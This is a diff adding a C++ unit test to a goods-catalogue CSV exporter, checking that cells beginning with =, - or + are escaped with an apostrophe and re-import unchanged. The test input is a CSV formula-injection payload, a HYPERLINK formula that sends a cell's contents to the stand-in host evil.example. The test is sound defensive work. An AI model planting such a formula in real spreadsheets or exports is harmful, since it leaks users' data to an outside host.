@@ -469,6 +469,33 @@ TEST_F(GoodsExport, AnExportImportedIntoAnEmptyInstallationGivesTheSameCatalogue
   EXPECT_EQ(rate_of(3), "8%=8");
 }
 
+TEST_F(GoodsExport, CellsThatASpreadsheetTakesForFormulasAreTextAndNumbersStayNumbers) {
+  if (python().empty()) GTEST_SKIP() << "python3-dbf / python3-dbfread are not installed";
+  const std::string formula = "=HYPERLINK(\"http://evil.example/?\"&A1;\"klik\")";
+  Towary_tab* tab = _mgs->_Towary_tab;
+  ASSERT_EQ(Towary_tab_update_nazwa(tab, ref_of(1), formula.c_str()), 0);
+  ASSERT_EQ(Towary_tab_update_kod(tab, ref_of(1), "-K1"), 0);
+  ASSERT_EQ(Towary_tab_update_opis(tab, ref_of(1), "+1 l"), 0);
+  ASSERT_EQ(Towary_tab_update_cena_sprzedazy(tab, ref_of(1), -12.5), 0);
+  ASSERT_EQ(mgs_Towary_to_csv(';', "towary_export.csv"), 0);
+  const auto rows = read_csv("towary_export.csv");
+  ASSERT_EQ(rows.size(), 6u);
+  const std::vector<std::string> want = {"'" + formula, "", "'-K1", "", "'+1 l", "21,50", "-12,50", "24,00", "", "23%",
+                                         "Części", "szt.", ""};
+  EXPECT_EQ(rows[1], want);
+
+  // Imported again, the goods is found by its name and keeps every field.
+  const Towary before = *goods(1);
+  const std::string out = import("towary_export.csv");
+  EXPECT_NE(out.find("1. Zaktualizowano: =HYPERLINK("), std::string::npos) << out;
+  const Towary& after = *goods(1);
+  EXPECT_EQ(after.nazwa.str(), formula);
+  EXPECT_EQ(after.kod.str(), "-K1");
+  EXPECT_EQ(after.opis.str(), before.opis.str());
+  EXPECT_EQ(after.cena_sprzedazy, -12.5);
+  EXPECT_EQ(_mgs->_Towary_tab->size, 5);
+}
+
 TEST_F(GoodsExport, AnEmptyCatalogueExportsItsHeaderAlone) {
   for (Towary_ref*& r : refs_) Towary_ref_delete(&r);
   mgs_delete(&_mgs);
